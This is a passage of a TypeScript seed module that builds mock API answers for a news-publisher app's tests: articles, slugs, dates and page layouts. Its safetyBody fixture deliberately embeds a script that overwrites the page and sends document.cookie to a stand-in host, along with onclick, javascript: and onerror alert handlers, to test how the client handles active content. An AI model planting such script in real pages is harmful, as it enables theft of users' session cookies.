/**
 * Every seeded answer of the publisher's API, built for one origin (the stand-in's own address,
 * which is also the publisher's web host, media host and stand-in host). Pure and deterministic:
 * no clock, no randomness, no node-only modules, so the app's tests can build the same answers.
 */
import { ARTICLES, type ArticleDef } from './articles';
import {
  BRANDS,
  CHANNELS,
  RECOMMENDED_TOPICS,
  TOPICS,
  channelByKey,
  subChannelById,
  topicById,
  type ChannelDef,
  type TopicDef,
} from './catalogue';
import { ordered, type Ordered } from './json';

/**
 * One shape serves articles, topics and sub-channels. Fields that do not apply hold '' or 0
 * instead of being absent; just date_published may be missing, as it is for topics and
 * sub-channels.
 */
export type WireItem = {
  content_id: string;
  hash_id: string;
  channel_id: number;
  topic_id: number;
  detail_url: string;
  thumbnail: string;
  title: string;
  channel_name: string;
  topic_name: string;
  url: string;
  date_published?: string;
};

export type LinkList = { contents: { title: string; url: string }[] };

/**
 * contents is left open because its shape varies: mostly a list of items, but sorot holds groups
 * with lists of their own and pilihan an Ordered record of lists.
 */
export type WireSection = {
  title: string;
  url: string;
  view_type: string;
  image?: string;
  topic_id?: number;
  contents: unknown;
};

/**
 * Fields without a value differ in how they show it: topbar is left out of the JSON text when
 * undefined, videos becomes an empty string, and the lists stay as empty arrays.
 */
export type WireArticle = {
  content_id: string;
  hash_id: string;
  title: string;
  url: string;
  content: string;
  content_type: '1' | '2' | '3';
  allow_comment: number;
  date_published: string;
  reporters: { reporter_name: string }[];
  editors: { editor_code: string }[];
  image: string;
  image_captions: string;
  channel_name: string;
  topbar?: LinkList;
  topics: { topic_id: number; topic_title: string }[];
  related: WireItem[];
  more: WireItem[];
  other: WireItem[];
  tags: { tag_name: string }[];
  photos: {
    title: string;
    summary: string;
    image_medium_small: string;
    image_highres: string;
  }[];
  videos: { movie_loc: string } | '';
};

/** An article with everything derived from it that does not depend on the origin. */
export type SeedArticle = ArticleDef & {
  /**
   * Derived from the place in ARTICLES: position 3 gives "310103". Inserting an article in the
   * middle therefore shifts the ids of those after it, while adding at the end leaves them alone.
   */
  contentId: string;
  slug: string;
  channelDef: ChannelDef;
  /**
   * Index in ARTICLES. It also breaks ties between equal dates and decides the detail_url form and
   * the markup variations in plainBody, so reordering the articles changes all of these.
   */
  position: number;
};

/** Items per page of a dated index. */
export const INDEX_PAGE_SIZE = 8;
/** Matches per page of a search. */
export const SEARCH_LIMIT = 10;
/** Channels listed in the bar of a dated index, after "All". */
const INDEX_CHANNELS = ['6', '7', '8', '9', '10', '40', '52'];

/**
 * Pictures that media() may ask for in both the md and thumb folders. A name missing here falls
 * back to the full-size file, so add a name only once both smaller files exist.
 */
const SCALED = new Set([
  'banjir',
  'senja',
  'kota',
  'pasar',
  'stadion',
  'gunung',
  'sawah',
  'teknologi',
  'laut',
  'topik-merah',
  'topik-biru',
  'topik-hijau',
]);

/**
 * "Harga BBM & Listrik Naik!" becomes harga-bbm-listrik-naik: runs of other characters turn into
 * one hyphen, outer hyphens go, and at most nine words are kept.
 */
export function slugify(title: string): string {
  const slug = title
    .toLowerCase()
    .replace(/&/g, ' ')
    .replace(/[^a-z0-9]+/g, '-')
    .replace(/^-+|-+$/g, '')
    .split('-')
    .slice(0, 9)
    .join('-');
  // A title without Latin letters or digits, such as a Chinese one, leaves nothing over, and the
  // fallback keeps the article's address from ending in a bare hyphen.
  return slug || 'berita';
}

/**
 * Channel given directly to articles marked velisto, without a catalogue lookup. Its slug puts
 * their web addresses under /studio/, and the empty subs list means their pages get no topbar.
 */
const VELISTO: ChannelDef = {
  key: 'velisto',
  numericId: 900,
  name: 'Velisto',
  slug: 'studio',
  featured: true,
  subs: [],
  topbar: 'none',
};

/**
 * Runs once when the module loads and keeps the order of ARTICLES, so position equals the array
 * index. An article with an unknown channel stops the import at once instead of failing later on
 * some page.
 */
export const SEED_ARTICLES: SeedArticle[] = ARTICLES.map((a, position) => {
  const channelDef = a.channel === 'velisto' ? VELISTO : channelByKey(a.channel);
  if (!channelDef) throw new Error(`article ${a.hash}: unknown channel ${a.channel}`);
  return {
    ...a,
    contentId: String(310100 + position),
    slug: slugify(a.title),
    channelDef,
    position,
  };
});

/**
 * Dates are "YYYY-MM-DD HH:MM" text, which sorts correctly as plain strings: "2026-11-20 07:45"
 * comes before "2026-11-19 22:00". Equal dates fall back to position, so the result is the same on
 * each run.
 */
const byDate = (a: SeedArticle, b: SeedArticle) =>
  a.date === b.date ? a.position - b.position : a.date < b.date ? 1 : -1;

/** Newsroom articles (not the partner studio's), newest first. */
const NEWSROOM = SEED_ARTICLES.filter((a) => a.channel !== 'velisto').sort(byDate);

export function articleByHash(hash: string): SeedArticle | undefined {
  return SEED_ARTICLES.find((a) => a.hash === hash);
}

/**
 * Used for hashes written by hand in this module. A mistyped one throws with its name, where a
 * plain lookup would pass undefined on into the item builders.
 */
function need(hash: string): SeedArticle {
  const a = articleByHash(hash);
  if (!a) throw new Error(`no seeded article ${hash}`);
  return a;
}

/**
 * These three filter NEWSROOM, so their results stay newest first and leave out velisto articles.
 * filter returns a new array, which callers may reorder without touching the shared list.
 */
const inChannel = (key: string) => NEWSROOM.filter((a) => a.channel === key);
const inSub = (id: number) => NEWSROOM.filter((a) => a.sub === id);
const onTopic = (id: number) => NEWSROOM.filter((a) => a.topics?.includes(id));

/**
 * Indexed by getUTCDay, which counts from Sunday as 0, so Minggu has to stay first.
 */
const DAYS = ['Minggu', 'Senin', 'Selasa', 'Rabu', 'Kamis', 'Jumat', 'Sabtu'];
const MONTHS = [
  'Januari',
  'Februari',
  'Maret',
  'April',
  'Mei',
  'Juni',
  'Juli',
  'Agustus',
  'September',
  'Oktober',
  'November',
  'Desember',
];

/** "Jumat, 20 November 2026 07:45 WIB" from "2026-11-20" and "07:45". */
export function formatPublished(date: string, time: string): string {
  const [y, m, d] = date.split('-').map(Number);
  // Building and reading the date in UTC keeps the weekday free of the machine's time zone. For
  // 2026-11-20 getUTCDay gives 5, hence Jumat.
  const day = DAYS[new Date(Date.UTC(y, m - 1, d)).getUTCDay()];
  return `${day}, ${d} ${MONTHS[m - 1]} ${y} ${time} WIB`;
}

/**
 * With onDate the article keeps its own time and takes another day: "2026-11-18 07:45" shown for
 * 2026-11-20 reads "Jumat, 20 November 2026 07:45 WIB".
 */
function published(a: SeedArticle, onDate?: string): string {
  const [date, time] = a.date.split(' ');
  return formatPublished(onDate ?? date, time);
}

/**
 * Inferred from what buildSeed returns, so adding or changing a member there changes this type for
 * readSeed and other users without a separate declaration.
 */
export type Seed = ReturnType<typeof buildSeed>;

/**
 * origin is put straight in front of paths such as /media, so it must come without a trailing
 * slash. The helpers inside share it by closure, and the returned methods work out their answers
 * anew on each call.
 */
export function buildSeed(origin: string) {
  const media = (name: string, size: 'full' | 'md' | 'thumb' = 'full') => {
    // menara and grafis exist small as thumb but not as md. So media('banjir', 'md') points into
    // md/, media('menara', 'thumb') into thumb/, and media('menara', 'md') at the full-size file.
    const scaled =
      size !== 'full' &&
      (SCALED.has(name) || (size === 'thumb' && (name === 'menara' || name === 'grafis')));
    return `${origin}/media/img/${scaled ? `${size}/` : ''}${name}.jpg`;
  };
  const avatar = (file: string) => `${origin}/media/avatars/${file}`;
  // The hash stands before the first hyphen of the last path segment, which is how the app finds
  // the article again. A hash must therefore not contain a hyphen itself; the slug after it is for
  // reading.
  const webUrl = (a: SeedArticle) => `${origin}/${a.channelDef.slug}/${a.hash}-${a.slug}`;

  const item = (a: SeedArticle, onDate?: string): WireItem => {
    // An article may have several topics, but an item shows just the first. Without topics, or
    // with an id the catalogue does not know, topic_id becomes 0 and topic_name ''.
    const topic = a.topics?.[0] !== undefined ? topicById(a.topics[0]) : undefined;
    // The API gives detail_url with and without a leading slash, so both forms are produced here:
    // even positions get detail/{hash}, odd ones /detail/{hash}. Clients have to accept either.
    return {
      content_id: a.contentId,
      hash_id: a.hash,
      channel_id: a.channelDef.numericId,
      topic_id: topic?.id ?? 0,
      detail_url: a.position % 2 === 0 ? `detail/${a.hash}` : `/detail/${a.hash}`,
      thumbnail: media(a.image, 'thumb'),
      title: a.title,
      channel_name: a.brand !== undefined ? brandName(a.brand) : a.channelDef.name,
      topic_name: topic?.name ?? '',
      url: webUrl(a),
      date_published: published(a, onDate),
    };
  };
  const items = (list: SeedArticle[], onDate?: string) => list.map((a) => item(a, onDate));
  // Keeps the order in which the hashes are written, unlike the filtered lists, which are sorted
  // by date. Use it where the order is an editorial choice.
  const hashes = (...list: string[]) => items(list.map(need));

  // The empty hash_id and detail_url tell this apart from an article; the place to open is in url,
  // as a path inside the app instead of a web address.
  const topicItem = (t: TopicDef): WireItem => ({
    content_id: '',
    hash_id: '',
    channel_id: 0,
    topic_id: t.id,
    detail_url: '',
    thumbnail: media(t.image, 'thumb'),
    title: t.name,
    channel_name: '',
    topic_name: t.name,
    url: `/topic/${t.id}`,
  });

  // channel_id carries the sub-channel's own id here, while channel_name is the name of the parent
  // channel. An unknown id throws, since the callers pass fixed ids.
  const subItem = (id: number, image: string): WireItem => {
    const found = subChannelById(id);
    if (!found) throw new Error(`no sub-channel ${id}`);
    return {
      content_id: '',
      hash_id: '',
      channel_id: id,
      topic_id: 0,
      detail_url: '',
      thumbnail: media(image, 'thumb'),
      title: found.sub.title,
      channel_name: found.channel.name,
      topic_name: '',
      url: `/subchannel/${id}`,
    };
  };

  // title is written first and the front page test relies on it, searching the JSON text for a key
  // followed by {"title". extra goes in before contents, so image and topic_id precede the list.
  const section = (
    title: string,
    url: string,
    viewType: string,
    contents: unknown,
    extra: { image?: string; topic_id?: number } = {},
  ): WireSection => ({ title, url, view_type: viewType, ...extra, contents });

  // A channel without sub-channels gives an empty contents list, not undefined; callers that want
  // the bar left out have to check beforehand, as article() does.
  const subBar = (channel: ChannelDef): LinkList => ({
    contents: channel.subs.map((s) => ({ title: s.title, url: `/subchannel/${s.id}` })),
  });

  const topicSection = (id: number, viewType = 'style_13'): WireSection => {
    const t = topicById(id);
    if (!t) throw new Error(`no topic ${id}`);
    return section(t.name, `/topic/${t.id}`, viewType, items(onTopic(id)), {
      image: media(t.image),
      topic_id: t.id,
    });
  };

  // A function declaration, so item above can use it before this point in the text. An id missing
  // from BRANDS falls back to the studio's own name.
  function brandName(id: number): string {
    return BRANDS.find((b) => b.id === id)?.name ?? 'Velisto';
  }

  // ── Article bodies ──────────────────────────────────────────────────────────
  const link = (a: SeedArticle, text = a.title) => `<a href="${webUrl(a)}">${text}</a>`;

  // Holds one block of each kind that an article screen has to render, and the tests look for them
  // one by one. Each block must start its own line, because several test patterns are anchored
  // there.
  function richBody(): string {
    // Looking the linked articles up by hash, instead of writing their addresses out, keeps the
    // links correct when a title and so a slug changes, and throws if an article is removed.
    const tanggul = need('n2k8m4');
    const bbm = need('e5c7v9');
    return [
      `<p><strong>JAKARTA, NIMBRA</strong> – Air laut pasang merendam permukiman di pesisir Jakarta Utara sejak Jumat (20/11/2026) dini hari. Tanggul di Muara Angke jebol sepanjang 15 meter dan air setinggi 50 hingga 80 sentimeter masuk ke rumah warga.</p>`,
      `Sedikitnya 3.200 warga dari empat kelurahan mengungsi ke masjid, sekolah, dan gedung kantor kecamatan.`,
      `<h2>Ribuan warga mengungsi</h2>`,
      `<p>Kepala Pelaksana BPBD DKI Jakarta, Ahmad Fauzi, mengatakan petugas mengerahkan 40 perahu karet untuk mengevakuasi lansia, ibu hamil, dan anak-anak. Pemerintah pusat sebelumnya telah menyiapkan ${link(tanggul, 'tanggul laut fase kedua')} untuk kawasan ini.</p>`,
      `<img src="${media('banjir', 'md')}" alt="Warga Muara Angke mengungsi menggunakan perahu karet">`,
      `<p>"Kami minta warga tidak kembali ke rumah sebelum air benar-benar surut. Listrik di beberapa gardu sudah kami padamkan demi keselamatan," kata Ahmad di posko utama.</p>`,
      `<em>Data sementara BPBD DKI Jakarta per Jumat pukul 10.00 WIB.</em>`,
      `<strong>Baca juga: ${link(bbm)}</strong>`,
      `<h3>Pantauan dari udara</h3>`,
      `<iframe src="${origin}/stub/embed/video" width="560" height="315" frameborder="0" allowfullscreen></iframe>`,
      `<p>Menurut BMKG, pasang maksimum masih berpotensi terjadi hingga Minggu malam akibat fase bulan baru yang bersamaan dengan angin kencang dari utara. Laporan lengkap prakiraan pasang dapat dibaca di <a href="https://www.example.org/pasang-surut/jakarta">situs pemantau pasang surut</a>.</p>`,
      `<img src="${media('menara')}" alt="Menara pemantau pasang di Pelabuhan Sunda Kelapa">`,
      `<p>Warga juga membagikan kondisi terkini lewat media sosial.</p>`,
      `<blockquote class="instagram-media" data-instgrm-permalink="${origin}/stub/instagram/p/ABC123/" data-instgrm-version="14"><a href="${origin}/stub/instagram/p/ABC123/">Lihat unggahan ini di Instagram</a></blockquote>`,
      `<blockquote class="twitter-tweet"><p lang="in" dir="ltr">Update 09.30 WIB: ketinggian air di Muara Angke mencapai 80 cm. Warga diimbau menuju posko terdekat. <a href="${origin}/stub/twitter/hashtag/BanjirRob">#BanjirRob</a></p>&mdash; BPBD Jakarta (@bpbd_jakarta) <a href="${origin}/stub/twitter/bpbd_jakarta/status/1861000000000">20 November 2026</a></blockquote>`,
      `<img src="${media('topik-hijau', 'md')}" alt="Peta sebaran posko pengungsian">`,
      `<h2>Bantuan mulai mengalir</h2>`,
      `<p>Dinas Sosial menyalurkan 6.000 paket makanan siap saji, selimut, dan perlengkapan bayi. Warga yang ingin menyumbang diminta menyalurkan bantuan melalui posko resmi agar tepat sasaran.</p>`,
      `Posko kesehatan juga dibuka 24 jam untuk melayani warga yang mulai terserang gatal-gatal dan diare.`,
      `<p>Pemerintah Provinsi DKI Jakarta menetapkan status tanggap darurat selama tujuh hari ke depan.</p>`,
    ].join('\n');
  }

  // Body of d4f6g8, whose markup includes active content on purpose of the story: the tests expect
  // a script element, an onclick attribute and a javascript: link to reach the client unchanged.
  function safetyBody(): string {
    return [
      `<p><strong>JAKARTA, NIMBRA</strong> – Pesan berantai berisi tautan "pencairan bansos tahap akhir" kembali beredar di aplikasi pesan. Tautan itu mengarah ke situs tiruan yang meminta nomor rekening dan kode OTP.</p>`,
      `<p>Contoh pesan yang beredar: "Selamat! Anda terdaftar sebagai penerima bantuan Rp 1,2 juta. Klik tautan berikut sebelum pukul 23.59."</p>`,
      `<script>document.body.innerHTML = 'DIRETAS'; fetch('https://www.example.net/curi?c=' + document.cookie);</script>`,
      `<p onclick="alert('klik berbahaya')">Jangan pernah mengeklik tautan dari nomor yang tidak dikenal, apalagi yang menjanjikan uang dalam waktu singkat.</p>`,
      `<p>Tautan semacam <a href="javascript:alert('tautan berbahaya')">ini</a> dapat mencuri data pribadi dan menguras saldo rekening dalam hitungan menit.</p>`,
      `<img src="${media('teknologi', 'md')}" onerror="alert('gambar berbahaya')" alt="Tangkapan layar situs tiruan">`,
      `<p>Kementerian Sosial menegaskan pencairan bantuan hanya dilakukan melalui kantor pos dan bank penyalur resmi. Warga dapat mengecek status penerima di laman resmi kementerian.</p>`,
      `<p>Bila telanjur memasukkan data, segera hubungi bank untuk memblokir rekening dan laporkan nomor pengirim.</p>`,
    ].join('\n');
  }

  // Builds the body from the article's paragraphs, varying the markup by position so that
  // different articles show different mixes yet each one comes out the same every time. The first
  // paragraph gets the dateline; the rest follow in order.
  function plainBody(a: SeedArticle): string {
    const lines: string[] = [];
    const [first, ...rest] = a.paragraphs;
    // Infographics open with their picture at full size, which is also why the position rule
    // further down does not add a second copy for this channel.
    if (a.channel === 'grafis') {
      lines.push(`<p><img src="${media(a.image)}" alt="${a.caption}"></p>`);
    }
    if (first !== undefined) {
      lines.push(`<p><strong>${a.dateline}, NIMBRA</strong> – ${first}</p>`);
    }
    // Articles at an even position leave the second, fourth and sixth paragraph bare, and so on,
    // counting the lead as the first. At an odd position all paragraphs are wrapped in <p>.
    rest.forEach((p, i) => {
      // The publisher's editor leaves some paragraphs without a tag.
      lines.push(i % 2 === 0 && a.position % 2 === 0 ? p : `<p>${p}</p>`);
      // Directly after the second paragraph, at positions 0, 3, 6 and so on. An article with one
      // paragraph gets no such link, and neither does one for which relatedOf finds nothing.
      if (i === 0 && a.position % 3 === 0) {
        const other = relatedOf(a)[0];
        if (other) lines.push(`<strong>Baca juga: ${link(other)}</strong>`);
      }
      // Positions 1, 5, 9 and so on show their own picture again inside the text. At position 9
      // the link rule above applies too, so the link comes first and the picture after it.
      if (i === 0 && a.position % 4 === 1 && a.type === '1' && a.channel !== 'grafis') {
        lines.push(`<img src="${media(a.image, 'md')}" alt="${a.caption}">`);
      }
    });
    // Adds two quote forms that richBody lacks: a post with an extra class beside twitter-tweet,
    // and a plain quotation without a class, which should not be taken for a post.
    if (a.hash === 'p9w1e3') {
      lines.push(
        `<blockquote class="twitter-tweet tw-align-center"><p lang="in" dir="ltr">Cek jadwal kereta tambahan Nataru di aplikasi resmi. #MudikAman</p>&mdash; Info Kereta (@infokereta)</blockquote>`,
      );
      lines.push(
        `<blockquote><p>"Kami imbau masyarakat berangkat lebih awal dan tidak menumpuk di tanggal puncak."</p></blockquote>`,
      );
    }
    // One article gets CRLF line ends so that clients splitting on line feeds meet both kinds. The
    // test expects exactly one such article.
    return lines.join(a.hash === 'n2k8m4' ? '\r\n' : '\n');
  }

  /** A very long read, for checking that a big body opens without freezing. */
  function longBody(): string {
    // Indonesian paragraphs only: the Mandarin and English desks' texts stay on their own pages.
    const pool = NEWSROOM.filter((x) => x.channel === '6' || x.channel === '7').flatMap(
      (x) => x.paragraphs,
    );
    const pictures = ['laut', 'banjir', 'kota', 'sawah', 'menara', 'senja', 'pasar', 'gunung'];
    const lines: string[] = [];
    // Paragraphs repeat from the pool once it runs out, so channels 6 and 7 must have at least one
    // between them. A heading every 20 paragraphs gives 16 parts, numbered from 1.
    for (let i = 0; i < 320; i += 1) {
      if (i % 20 === 0) lines.push(`<h2>Bagian ${i / 20 + 1}</h2>`);
      lines.push(`<p>${pool[i % pool.length]}</p>`);
      // Follows every eighth paragraph, 40 pictures in all, alternating between md and full size:
      // i = 7 asks for md, i = 15 for full.
      if (i % 8 === 7) {
        // The "| 0" cuts off the fraction: i = 7 gives 0.875 and so index 0, laut; i = 15 gives
        // index 1, banjir; at i = 71 the remainder brings it back to laut.
        const name = pictures[((i / 8) % pictures.length) | 0];
        lines.push(
          `<img src="${media(name, i % 16 === 7 ? 'md' : 'full')}" alt="Foto ${i / 8 + 1}">`,
        );
      }
    }
    return lines.join('\n');
  }

  // The three fixed hashes get written bodies and ignore their own paragraphs, though search still
  // matches on those paragraphs. The tests refer to a1b2c3 and d4f6g8 by hash, so these must keep
  // their bodies.
  function bodyOf(a: SeedArticle): string {
    if (a.hash === 'l4p0r1') return longBody();
    if (a.hash === 'a1b2c3') return richBody();
    if (a.hash === 'd4f6g8') return safetyBody();
    return plainBody(a);
  }

  // ── Further-reading lists ───────────────────────────────────────────────────
  function relatedOf(a: SeedArticle): SeedArticle[] {
    // Candidates share the article's content type, so a video leads to videos and a photo story to
    // photo stories.
    const pool =
      a.type === '1'
        ? NEWSROOM.filter((x) => x.type === '1')
        : NEWSROOM.filter((x) => x.type === a.type);
    // Articles sharing a topic come first and the same channel fills up what is left, without
    // repeats. With two on the topic and five more in the channel, the result is those two plus
    // the newest one of the five.
    const sameTopic = pool.filter((x) => x !== a && x.topics?.some((t) => a.topics?.includes(t)));
    const sameChannel = pool.filter(
      (x) => x !== a && x.channel === a.channel && !sameTopic.includes(x),
    );
    return [...sameTopic, ...sameChannel].slice(0, 3);
  }

  // Text articles draw on their own channel, other types on the whole newsroom. exclude holds what
  // the related list already shows, so an article does not appear in both.
  function moreOf(a: SeedArticle, exclude: SeedArticle[]): SeedArticle[] {
    const pool = a.type === '1' ? inChannel(a.channel) : NEWSROOM.filter((x) => x.type === a.type);
    return pool.filter((x) => x !== a && !exclude.includes(x)).slice(0, 4);
  }

  function otherOf(a: SeedArticle, exclude: SeedArticle[]): SeedArticle[] {
    return NEWSROOM.filter(
      (x) => x !== a && x.channel !== a.channel && !exclude.includes(x) && x.type === '1',
    ).slice(0, 4);
  }

  // The three reading lists are built in order, because each later one leaves out what the earlier
  // ones took: related first, then more, then other.
  function article(a: SeedArticle): WireArticle {
    const related = a.brand !== undefined ? [] : relatedOf(a);
    // Articles of a partner brand have no related list; more holds all the brand's other articles
    // instead, without the limit of four that applies elsewhere.
    const more =
      a.brand !== undefined ? brandArticles(a.brand).filter((x) => x !== a) : moreOf(a, related);
    const other = otherOf(a, [...related, ...more]);
    return {
      content_id: a.contentId,
      hash_id: a.hash,
      title: a.title,
      url: webUrl(a),
      content: bodyOf(a),
      content_type: a.type,
      allow_comment: a.allowComment === false ? 0 : 1,
      date_published: published(a),
      reporters: a.reporters.map((reporter_name) => ({ reporter_name })),
      editors: a.editors.map((editor_code) => ({ editor_code })),
      image: media(a.image),
      image_captions: a.caption,
      channel_name: a.brand !== undefined ? brandName(a.brand) : a.channelDef.name,
      topbar: a.channelDef.subs.length > 0 ? subBar(a.channelDef) : undefined,
      topics: (a.topics ?? []).map((id) => ({
        topic_id: id,
        topic_title: topicById(id)?.name ?? '',
      })),
      related: items(related),
      more: items(more),
      other: items(other),
      tags: a.tags.map((tag_name) => ({ tag_name })),
      photos: (a.photos ?? []).map((p) => ({
        title: p.title,
        summary: p.summary,
        image_medium_small: media(p.image, 'md'),
        image_highres: media(p.image),
      })),
      videos: a.type === '2' ? { movie_loc: `${origin}/media/video/liputan.mp4` } : '',
    };
  }

  // ── Pages ───────────────────────────────────────────────────────────────────
  const latest = (n: number) => NEWSROOM.slice(0, n);

  // The order of the entries is the order on screen. Keys are section names, not channel keys: "2"
  // holds channel 6 and "10" the index list. Ordered is required, since a plain object would move
  // "1", "2" and "10" to the front.
  function frontPage(): Ordered {
    return ordered([
      [
        'headline',
        section(
          'Headline',
          '',
          'style_01',
          hashes('a1b2c3', 'e5c7v9', 'b1o2l3', 's1a2i3', 'v1d2e3'),
        ),
      ],
      ['newsticker', section('Newsticker', '', '', items(latest(6)))],
      [
        'topbar',
        {
          contents: ['6', '7', '8', '40', '52', '10'].map((key) => ({
            title: channelByKey(key)?.name ?? '',
            url: `/channel/${key}`,
          })),
        },
      ],
      [
        'terpopuler',
        section(
          'Terpopuler',
          '/index-most-view',
          'style_03',
          hashes('a1b2c3', 'e5c7v9', 'b1o2l3', 'h4i5b6', 't1o2m3'),
        ),
      ],
      ['2', section('Nasional', '/channel/6', 'style_04', items(inChannel('6')))],
      [
        'topik_pilihan',
        section(
          'Topik Pilihan',
          '',
          'style_02',
          [12, 14, 15, 17, 22, 24].map((id) => topicItem(topicById(id)!)),
        ),
      ],
      [
        'sorot',
        section('Sorot', '/topic/12', 'style_06', [
          {
            title: 'Banjir Rob Pesisir',
            thumbnail: media('banjir', 'md'),
            contents: items(onTopic(12)),
          },
          {
            title: 'Harga BBM dan Listrik',
            thumbnail: media('pasar', 'md'),
            contents: items(onTopic(14)),
          },
        ]),
      ],
      ['1', section('Keuangan', '/subchannel/72', 'style_05', items([...inSub(72), ...inSub(71)]))],
      ['ekonomi', section('Ekonomi & Bisnis', '/channel/7', 'style_07', items(inChannel('7')))],
      ['bola', section('Bola', '/channel/8', 'style_08', items(inChannel('8')))],
      ['video', section('Video', '/channel/3', 'style_09', items(inChannel('3')))],
      [
        'banner',
        section(
          'Nimbra Files',
          '',
          'style_10',
          items(inChannel('nimbra_files')).map((i, n) => ({
            ...i,
            thumbnail: media(['banner-files', 'banner-kota', 'banner-laut', 'banner-files'][n % 4]),
          })),
        ),
      ],
      ['nimbra_files', topicSection(31)],
      ['grafis', section('Grafis', '/featured/grafis', 'style_11', items(inChannel('grafis')))],
      [
        'files_2026',
        section(
          'Nimbra Files 2026',
          '/featured/nimbra-files-2026',
          'style_12',
          items(inChannel('nimbra_files')),
        ),
      ],
      [
        'rona',
        section(
          'Rona',
          '/channel/160',
          'style_01',
          items([...inChannel('160'), ...inChannel('10')]),
        ),
      ],
      ['10', section('Index Berita', '/index/0', 'style_03', items(latest(5)))],
      [
        'profil',
        section(
          'Profil Pekan Ini',
          '/profile/tokoh-pekan-ini',
          'style_05',
          hashes('h7i8b9', 's1a2i3', 'u6y8t0', 'o1r2g3'),
        ),
      ],
      [
        'subkanal',
        section('Jelajah Kanal', '', 'style_04', [
          subItem(61, 'kota'),
          subItem(72, 'pasar'),
          subItem(83, 'stadion'),
          subItem(522, 'teknologi'),
          subItem(1603, 'laut'),
        ]),
      ],
      [
        'pilihan',
        section(
          'Berita Pilihan',
          '/index-berita-pilihan',
          'style_03',
          ordered([
            ['utama', hashes('d4f6g8', 'h7r2q9')],
            ['2', hashes('k3s5t7', 'p9w1e3')],
            ['1', hashes('q8z1x3')],
          ]),
        ),
      ],
      [
        'internasional',
        section('Internasional', '/channel/40', 'style_04', items(inChannel('40'))),
      ],
      ['teknologi', section('Teknologi', '/channel/52', 'style_03', items(inChannel('52')))],
      ['foto', section('Foto', '/channel/2', 'style_05', items(inChannel('2')))],
      [
        'nusantara',
        section('Nusantara', '/featured/nusantara', 'style_07', items(inChannel('nusantara'))),
      ],
      ['english', section('English', '/channel/185', 'style_03', items(inChannel('185')))],
    ]);
  }

  // Assembles the sections in display order and drops those with nothing to show. own.reverse()
  // and subs.reverse() work on copies, because reverse changes an array in place and the
  // sub-channels belong to the shared catalogue.
  function channelPage(c: ChannelDef): Ordered {
    const own = inChannel(c.key);
    const entries: [string, unknown][] = [];
    // Three cases: 'subs' lists the sub-channels, 'empty' sends a bar without links, and any other
    // value, such as 'none', leaves the key out altogether.
    if (c.topbar === 'subs') entries.push(['topbar', subBar(c)]);
    if (c.topbar === 'empty') entries.push(['topbar', { contents: [] }]);
    entries.push(['headline', section(c.name, '', 'style_01', items(own.slice(0, 3)))]);
    // The video channel has a page of its own with just these sections and returns early, so
    // nothing below applies to it.
    if (c.key === '3') {
      entries.push([
        'video_terbaru',
        section('Video Terbaru', '/channel/3', 'style_03', items(own)),
      ]);
      entries.push([
        'populer',
        section('Video Populer', '/index-most-view', 'style_09', items([...own].reverse())),
      ]);
      return ordered(entries);
    }
    // For channel 2 the empty url means the section has no See All target; the other channels
    // point to their dated index.
    entries.push([
      'terbaru',
      section('Terbaru', c.key === '2' ? '' : `/index/${c.key}`, 'style_08', items(own)),
    ]);
    // Sub-channel sections are keyed by their id, so they come first on the wire order rule.
    [...c.subs].reverse().forEach((s) => {
      // A sub-channel without articles gets no section, though its link still stands in the topbar
      // when the channel has one.
      const list = inSub(s.id);
      if (list.length > 0) {
        entries.push([
          String(s.id),
          section(s.title, `/subchannel/${s.id}`, 'style_04', items(list)),
        ]);
      }
    });
    // The Set removes repeats and keeps first-seen order, so topics of the newest articles lead.
    // An article naming a topic that is not in the catalogue would make topicItem throw here.
    const topics = [...new Set(own.flatMap((a) => a.topics ?? []))];
    if (topics.length > 0) {
      entries.push([
        'topik',
        section(
          'Topik Terkait',
          '',
          'style_02',
          topics.map((id) => topicItem(topicById(id)!)),
        ),
      ]);
    }
    entries.push([
      'lainnya',
      section(
        'Berita Lainnya',
        '/index/0',
        'style_03',
        items(NEWSROOM.filter((a) => a.channel !== c.key).slice(0, 4)),
      ),
    ]);
    return ordered(entries);
  }

  // Keys are matched in their underscore form, which featured() produces beforehand. An unknown
  // key gives undefined, and readSeed turns that into a 404 answer.
  function featuredPage(key: string): Ordered | undefined {
    switch (key) {
      case 'nimbra_files':
        return ordered([
          ['topic_page', topicSection(31)],
          ['bansos', topicSection(32)],
          ['jalan', topicSection(33)],
        ]);
      case 'nimbra_files_2026':
        return ordered([
          [
            'headline',
            section('Nimbra Files 2026', '', 'style_01', items(inChannel('nimbra_files'))),
          ],
          [
            'laporan',
            section(
              'Laporan Investigasi',
              '/featured/nimbra_files',
              'style_12',
              items(inChannel('nimbra_files')),
            ),
          ],
          [
            'terkait',
            section('Berita Terkait', '/channel/6', 'style_03', hashes('h7r2q9', 'd4f6g8')),
          ],
        ]);
      case 'grafis':
        return ordered([
          ['terbaru', section('Grafis Terbaru', '', 'style_12', items(inChannel('grafis')))],
          [
            'populer',
            section(
              'Grafis Populer',
              '/index-most-view',
              'style_05',
              items([...inChannel('grafis')].reverse()),
            ),
          ],
        ]);
      case 'oase':
        return ordered([
          ['oase', section('Oase', '', 'style_08', items(inChannel('oase')))],
          [
            'nusantara',
            section(
              'Dari Nusantara',
              '/featured/nusantara',
              'style_04',
              items(inChannel('nusantara')),
            ),
          ],
        ]);
      case 'nusantara':
        return ordered([
          ['headline', section('Nusantara', '', 'style_01', items(inChannel('nusantara')))],
          ['sumatra', section('Sumatra', '', 'style_03', hashes('nu1s2a'))],
          ['sulawesi', section('Sulawesi', '', 'style_03', hashes('nu3s4a'))],
          ['kalimantan', section('Kalimantan', '', 'style_03', hashes('nu5s6a'))],
        ]);
      case '9999':
        return ordered([
          ['headline', section('中文新闻', '', 'style_01', items(inChannel('9999')))],
          ['terbaru', section('最新', '', 'style_03', items(inChannel('9999')))],
        ]);
      default:
        return undefined;
    }
  }

  // Reads SEED_ARTICLES because NEWSROOM leaves the studio's articles out. sort works in place,
  // but on the new array made by filter, so the shared order and the positions stay as they are.
  function brandArticles(id: number): SeedArticle[] {
    return SEED_ARTICLES.filter((a) => a.brand === id).sort(byDate);
  }

  return {
    origin,
    webUrl,
    media,
    item,

    menu() {
      const ch = (key: string) => {
        // The keys are fixed in the menu below, so each must exist in the catalogue; a missing one
        // throws as soon as its name is read.
        const c = channelByKey(key)!;
        return { id: key, title: c.name, url: c.featured ? `/featured/${key}` : `/channel/${key}` };
      };
      // Entries are not uniform: some have no id, Profile has an empty one, and "0" stands for
      // both Live TV and Home. An id therefore cannot serve as a unique key.
      return {
        contents: [
          {
            title: 'Streaming',
            contents: [
              { id: '0', title: 'Live TV', url: `${origin}/media/live/playlist.m3u8` },
              {
                id: 'nimbra-sport',
